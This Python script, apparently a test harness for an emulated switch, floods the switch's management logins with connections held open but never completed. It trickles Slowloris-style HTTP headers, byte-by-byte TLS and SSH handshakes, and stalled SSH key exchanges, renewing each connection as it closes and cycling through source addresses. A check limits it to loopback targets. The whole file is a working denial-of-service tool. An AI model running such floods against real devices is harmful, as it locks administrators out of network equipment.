#!/usr/bin/python3
"""A client without the password that tries to keep every management login
busy: it holds connections open without ever logging in, renews each one as
soon as the switch closes it, and stops by itself after the given time. Only
for loopback targets.

    reconnect_flood.py [--renew S] SOURCES TARGET SECONDS KIND:PORT:COUNT ...

SOURCES is one address, several separated by commas, or a range of the last
octet ("127.0.0.2-250"); each new connection takes the next one in turn.
--renew: a closed connection is opened again S seconds later (default at
once).

KIND is one of
  telnet   sends a NUL byte every 20 s (so no read of the switch times out)
  silent   sends nothing (SSH, HTTP)
  tls      trickles a TLS ClientHello, one byte every 5 s
  headers  sends a request line, then one complete header line every 5 s
  ident    trickles an SSH identification line, one byte every 3 s (SSH);
           a connection the switch closes is renewed from its own address
  identline  sends a whole SSH identification line, then nothing
  kexinit  sends its identification line and its key exchange proposal
           (KEXINIT), then nothing
  gex      as kexinit, and once the server's proposal has come, a request
           for a Diffie-Hellman group (in the middle of the key exchange),
           then nothing

At the end it prints one line: "connections N" (how many it opened)."""

import os
import selectors
import signal
import socket
import ssl
import struct
import sys
import time

PERIOD = {"telnet": 20.0, "silent": None, "tls": 5.0, "headers": 5.0, "ident": 3.0, "identline": None,
          "kexinit": None, "gex": None}
IDENT = b"SSH-2.0-OpenSSH_9.2p1 Debian-2+deb12u3\r\n"


def ssh_packet(payload):
    """An SSH binary packet before any key is agreed (RFC 4253 6)."""
    pad = 8 - (5 + len(payload)) % 8
    if pad < 4:
        pad += 8
    return struct.pack(">IB", 1 + len(payload) + pad, pad) + payload + bytes(pad)


def name_list(text):
    return struct.pack(">I", len(text)) + text.encode()


def kexinit():
    """A client's key exchange proposal of the switch's own algorithms."""
    lists = ["diffie-hellman-group-exchange-sha1", "ssh-rsa", "aes128-ctr", "aes128-ctr", "hmac-sha1",
             "hmac-sha1", "none", "none", "", ""]
    return ssh_packet(bytes([20]) + os.urandom(16) + b"".join(map(name_list, lists)) + bytes(5))


# SSH_MSG_KEX_DH_GEX_REQUEST: min, preferred, max bits.
GEX_REQUEST = ssh_packet(bytes([34]) + struct.pack(">III", 2048, 2048, 8192))


def client_hello():
    """The first flight of a stock TLS client, made without any server."""
    ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
    ctx.check_hostname = False
    ctx.verify_mode = ssl.CERT_NONE
    incoming, outgoing = ssl.MemoryBIO(), ssl.MemoryBIO()
    obj = ctx.wrap_bio(incoming, outgoing, server_hostname="switch")
    try:
        obj.do_handshake()
    except ssl.SSLWantReadError:
        pass
    return outgoing.read()


def source_list(text):
    """The addresses of a SOURCES argument, in turn."""
    out = []
    for part in text.split(","):
        if "-" in part:
            first, last = part.split("-")
            prefix, low = first.rsplit(".", 1)
            out += [f"{prefix}.{n}" for n in range(int(low), int(last) + 1)]
        else:
            out.append(part)
    return out


class Flood:
    def __init__(self, sources, target, groups, renew=0.0):
        self.sources = sources
        self.renew_after = renew
        self.due = []  # (when, kind, port, source): connections to open again
        self.turn = 0
        self.target = target
        self.groups = groups
        self.sel = selectors.DefaultSelector()
        self.opened = 0
        self.hello = client_hello()

    def payload(self, kind, step):
        """The bytes sent at the step-th period of a connection."""
        if kind == "telnet":
            return b"\0"
        if kind == "tls":
            return self.hello[step:step + 1] if step < len(self.hello) else b""
        if kind == "headers":
            if step == 0:
                return b"GET / HTTP/1.0\r\n"
            return b"X-Trickle-%d: %d\r\n" % (step, step)
        if kind == "ident":
            return IDENT[step:step + 1]
        return b""

    def opening(self, kind):
        """What a connection of the kind sends as soon as it is open."""
        if kind == "identline":
            return IDENT
        if kind in ("kexinit", "gex"):
            return IDENT + kexinit()
        return b""

    def open(self, kind, port, source=None):
        s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        s.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, b"\1\0\0\0\0\0\0\0")
        if source is None:
            source = self.sources[self.turn % len(self.sources)]
            self.turn += 1
        try:
            s.bind((source, 0))
        except OSError:
            s.close()
            return False
        s.setblocking(False)
        s.connect_ex((self.target, port))
        self.opened += 1
        period = PERIOD[kind]
        state = {"kind": kind, "port": port, "step": 0, "source": source, "got": 0,
                 "next": time.monotonic() if period else float("inf"), "first": self.opening(kind)}
        self.sel.register(s, selectors.EVENT_READ | selectors.EVENT_WRITE, state)
        return True

    def renew(self, s, state):
        self.sel.unregister(s)
        s.close()
        source = state["source"] if state["kind"] == "ident" else None
        if self.renew_after > 0:
            self.due.append((time.monotonic() + self.renew_after, state["kind"], state["port"], source))
        else:
            self.open(state["kind"], state["port"], source)

    def run(self, seconds):
        for kind, port, count in self.groups:
            for _ in range(count):
                self.open(kind, port)
        self.end = time.monotonic() + seconds

        def stop(*_):
            self.end = 0.0

        # SIGTERM ends the flood early, with its count.
        signal.signal(signal.SIGTERM, stop)
        while time.monotonic() < self.end:
            for key, events in self.sel.select(timeout=0.05):
                s, state = key.fileobj, key.data
                if events & selectors.EVENT_WRITE:
                    # Connected: the opening goes out (a refused connect
                    # reads as its end below).
                    self.sel.modify(s, selectors.EVENT_READ, state)
                    if state["first"]:
                        try:
                            s.send(state["first"])
                        except OSError:
                            pass
                if not events & selectors.EVENT_READ:
                    continue
                try:
                    data = s.recv(4096)
                except BlockingIOError:
                    continue
                except OSError:
                    data = b""
                if not data:
                    self.renew(s, state)
                    continue
                state["got"] += len(data)
                # The server's identification line and proposal are in: the
                # group request goes, once.
                if state["kind"] == "gex" and state["got"] > len(IDENT) + 64 and state["step"] == 0:
                    state["step"] = 1
                    try:
                        s.send(GEX_REQUEST)
                    except OSError:
                        pass
            now = time.monotonic()
            while self.due and self.due[0][0] <= now:
                _, kind, port, source = self.due.pop(0)
                self.open(kind, port, source)
            for key in list(self.sel.get_map().values()):
                s, state = key.fileobj, key.data
                if now < state["next"]:
                    continue
                state["next"] = now + PERIOD[state["kind"]]
                piece = self.payload(state["kind"], state["step"])
                state["step"] += 1
                if not piece:
                    continue
                try:
                    s.send(piece)
                except BlockingIOError:
                    pass
                except OSError:
                    self.renew(s, state)
        for key in list(self.sel.get_map().values()):
            key.fileobj.close()
        print(f"connections {self.opened}", flush=True)


def main(argv):
    renew = 0.0
    if argv[1] == "--renew":
        renew = float(argv[2])
        argv = argv[:1] + argv[3:]
    sources, target, seconds = source_list(argv[1]), argv[2], float(argv[3])
    if not target.startswith("127."):
        raise SystemExit("loopback targets only")
    groups = []
    for spec in argv[4:]:
        kind, port, count = spec.split(":")
        groups.append((kind, int(port), int(count)))
    Flood(sources, target, groups, renew).run(seconds)


if __name__ == "__main__":
    main(sys.argv)
